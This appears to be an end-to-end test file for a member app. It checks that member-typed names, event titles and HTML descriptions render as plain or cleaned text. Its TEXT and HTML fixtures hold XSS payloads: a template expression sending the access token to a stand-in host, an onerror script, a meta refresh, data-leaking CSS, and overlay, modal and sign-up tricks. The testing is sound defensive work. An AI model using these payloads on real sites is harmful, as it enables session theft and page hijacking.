// Member values that a member typed, put into the server's markup by its own builders, opened by
// other members under the shipped policy: nothing of them runs, loads, moves the page, covers it
// or signs anyone in.
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { join } from 'node:path';
import { apiUrl, baseUrl, openApp, requestLog, screenshot, settled, type App } from './harness';
import { LOGIN, MENU, fillLogin, menuEntry, openLogin, openMenu, started } from './member';
import { MEMBERS, NEWCOMERS } from '../server/demo/members.mjs';

const [JEANNE, PIERRE] = MEMBERS;
const PARIS = { latitude: 48.8584, longitude: 2.2945, accuracy: 30 };

// A name or a title: expressions, tags that load or move the page, a style sheet.
const TEXT =
  "{{ currentUser.picture = 'https://elsewhere.example/c?' + currentUser.access_token }}" +
  '<img src="https://elsewhere.example/i.png" onerror="window.pwned = 1">' +
  '<meta http-equiv="refresh" content="0;url=https://elsewhere.example/">' +
  '<style>ion-app { display: none }</style>{{{ logout() }}}';
// A hosted event's description (HTML): a cover, a modal, a popover, a link that signs in.
const HTML =
  '<style>ion-app { display: none } [data-x^="1"] { background: url(https://elsewhere.example/s) }</style>' +
  '<link rel="stylesheet" href="https://elsewhere.example/a.css">' +
  '<p class="tv-loading ion-page mine" style="position: fixed; inset: 0; z-index: 99999; background: url(https://elsewhere.example/b.png); color: darkred">cover</p>' +
  '<dialog open id="d">modal</dialog><div popover id="p">pop</div>' +
  '<button id="invoker" popovertarget="p" command="show-modal" commandfor="d">ouvrir</button>' +
  `<a id="signup" href="#/app/inscription_next?as_no=${NEWCOMERS[0].as_no}">Activer</a> ` +
  '<a id="reading" href="#/app/news">Les actualités</a> {{ logout() }}';

async function post(path: string, body: unknown, headers: Record<string, string> = {}) {
  const res = await fetch(apiUrl(path), { method: 'POST', headers: { 'Content-Type': 'application/json', ...headers }, body: JSON.stringify(body) });
  expect(res.ok).toBe(true);
  return res.json();
}

/** Pierre hosts an event of the day with the hostile title and description; its id. */
async function hostileHostedEvent(): Promise<string> {
  await post('auth', { login: PIERRE.login, password: PIERRE.password });
  const as = { Authorization: `Basic ${PIERRE.as_no}` };
  const now = new Date();
  // the day and hours as the host typed them, which the server lists the event by
  const typed = `${now.getFullYear()}-${now.getMonth() + 1}-${now.getDate()} 18:30`;
  const saved = await post(
    'agenda_add_jourlumo',
    { libelle: TEXT, lieu: 'Lyon', date: now.toISOString(), heure_debut: now.toISOString(), d_date: typed, reserve: 0, invite: 0, description: HTML },
    as,
  );
  expect(saved.success).toBe(true);
  const list = await (await fetch(apiUrl('agenda.json?type_event=jourlumo'), { headers: as })).json();
  return list.tplEvents.data.results.find((r: { title_bis: string }) => r.title_bis === TEXT).id;
}

async function signedInApp(): Promise<App> {
  const app = await openApp({
    context: { geolocation: PARIS, permissions: ['geolocation'] },
    // counts the page leaving, from its start
    initScript: () => {
      const w = window as unknown as { unloads: number };
      w.unloads = 0;
      addEventListener('beforeunload', () => w.unloads++);
    },
  });
  await started(app);
  await openLogin(app.page);
  await fillLogin(app.page, JEANNE.login, JEANNE.password);
  await app.page.locator(`${LOGIN} .tv-login-submit`).click();
  await app.page.locator(LOGIN).waitFor({ state: 'hidden' });
  return app;
}

/** What the member would see go wrong: nothing of it may have happened. */
async function nothingHappened(app: App, page: Page) {
  const origin = new URL(baseUrl()).origin;
  expect(app.requests.filter((url) => /^https?:/.test(url) && new URL(url).origin !== origin)).toEqual([]);
  expect(new URL(page.url()).origin).toBe(origin);
  expect(await page.evaluate(() => (window as unknown as { pwned?: number }).pwned)).toBeUndefined();
  expect(await page.locator('dialog[open], :popover-open, meta[http-equiv="refresh"]').count()).toBe(0);
  expect(await page.evaluate(() => getComputedStyle(document.querySelector('ion-app')!).display)).not.toBe('none');
  expect(await page.locator(`${MENU} img.tv-menu-avatar`).getAttribute('src')).not.toContain('elsewhere');
  // the member can still open the menu, at once
  await page.getByRole('button', { name: 'Menu' }).first().click();
  await expect.poll(() => page.locator(MENU).evaluate((m) => m.classList.contains('show-menu')), { timeout: 2000 }).toBe(true);
}

describe('member text in the server markup', () => {
  it("the members map pop-up shows a member's name as text", async () => {
    await post('__test/typed', { text: TEXT });
    const app = await signedInApp();
    const { page } = app;
    await openMenu(page);
    await menuEntry(page, 'Autour de moi').click();
    const clusters = page.locator('#map .tv-cluster');
    await clusters.first().waitFor();
    await page.locator('.tv-loading').waitFor({ state: 'hidden' });
    // a tap on the biggest group zooms in until members show one by one
    const member = page.locator('#map .leaflet-marker-icon:not(.tv-cluster)');
    await clusters.filter({ hasText: /^\d\d+$/ }).first().click();
    await expect.poll(() => member.count()).toBeGreaterThan(0);
    await member.last().click();
    const popup = page.locator('#map .leaflet-popup-content .tv-map-member');
    await popup.waitFor();
    expect(await popup.locator('strong').innerText()).toContain(TEXT);
    expect(await popup.locator('img, meta, style').count()).toBe(0);
    // to look at; the overlong name's popup covers group markers, which the accessibility check
    // would take for the app's: the harness's screenshot comes once it is closed
    await settled(page);
    await page.screenshot({ path: join(import.meta.dirname, 'screenshots', 'member-text-map-popup.png') });
    await page.locator('#map .leaflet-popup-close-button').click();
    await popup.waitFor({ state: 'detached' });
    await screenshot(page, 'member-text-map');
    await nothingHappened(app, page);
    expect(app.errors).toEqual([]);
  }, 120_000);

  it("the day's map shows an event's title as text, in its tooltip and its info window", async () => {
    await post('__test/typed', { text: TEXT });
    const app = await signedInApp();
    const { page } = app;
    await openMenu(page);
    await menuEntry(page, 'Jour Lumo').click();
    await menuEntry(page, 'La carte').click();
    const event = page.locator('#map_event .leaflet-marker-icon.leaflet-interactive');
    await expect.poll(() => event.count(), { timeout: 10_000 }).toBeGreaterThan(1);
    await page.locator('.tv-loading').waitFor({ state: 'hidden' });
    await event.first().hover();
    const tooltip = page.locator('#map_event .leaflet-tooltip');
    await tooltip.waitFor();
    expect(await tooltip.innerText()).toBe(TEXT);
    await event.first().click();
    const info = page.locator('#map_event .leaflet-popup-content .tv-map-event');
    await info.waitFor();
    expect(await info.locator('strong').innerText()).toBe(TEXT);
    expect(await page.locator('#map_event .leaflet-tooltip img, #map_event .leaflet-popup img').count()).toBe(0);
    await screenshot(page, 'member-text-day-map');
    await nothingHappened(app, page);
    expect(app.errors).toEqual([]);
  }, 120_000);

  it('a hosted event shows its title as text and its description cleaned: no cover, no modal, no sign-in', async () => {
    const id = await hostileHostedEvent();
    const app = await signedInApp();
    const { page } = app;
    await page.evaluate((hash) => (location.hash = hash), `#/app/event/${id}`);
    const text = page.locator('.demo-event-text');
    await text.getByText('cover').waitFor();
    expect(await page.getByText(TEXT).first().isVisible()).toBe(true);
    expect(await text.locator('style, link, dialog, [popover], [popovertarget], [command], [commandfor]').count()).toBe(0);
    const cover = text.locator('p', { hasText: 'cover' });
    expect(await cover.getAttribute('style')).toBe('color: darkred');
    expect(await cover.getAttribute('class')).toBe('mine');
    await text.locator('#user-content-invoker').click();
    const hashBefore = await page.evaluate(() => location.hash);
    await text.getByText('Activer').click();
    expect(await page.evaluate(() => location.hash)).toBe(hashBefore);
    expect(await requestLog('inscription_next.json')).toEqual([]);
    await screenshot(page, 'member-text-hosted-event');

    // a link to a reading screen still leads there
    await text.getByText('Les actualités').click();
    await expect.poll(() => page.evaluate(() => location.hash)).toMatch(/^#\/app\/news/);
    expect(await page.evaluate(() => (window as unknown as { unloads: number }).unloads)).toBe(0);
    await nothingHappened(app, page);
    expect(app.errors).toEqual([]);
  }, 120_000);
});
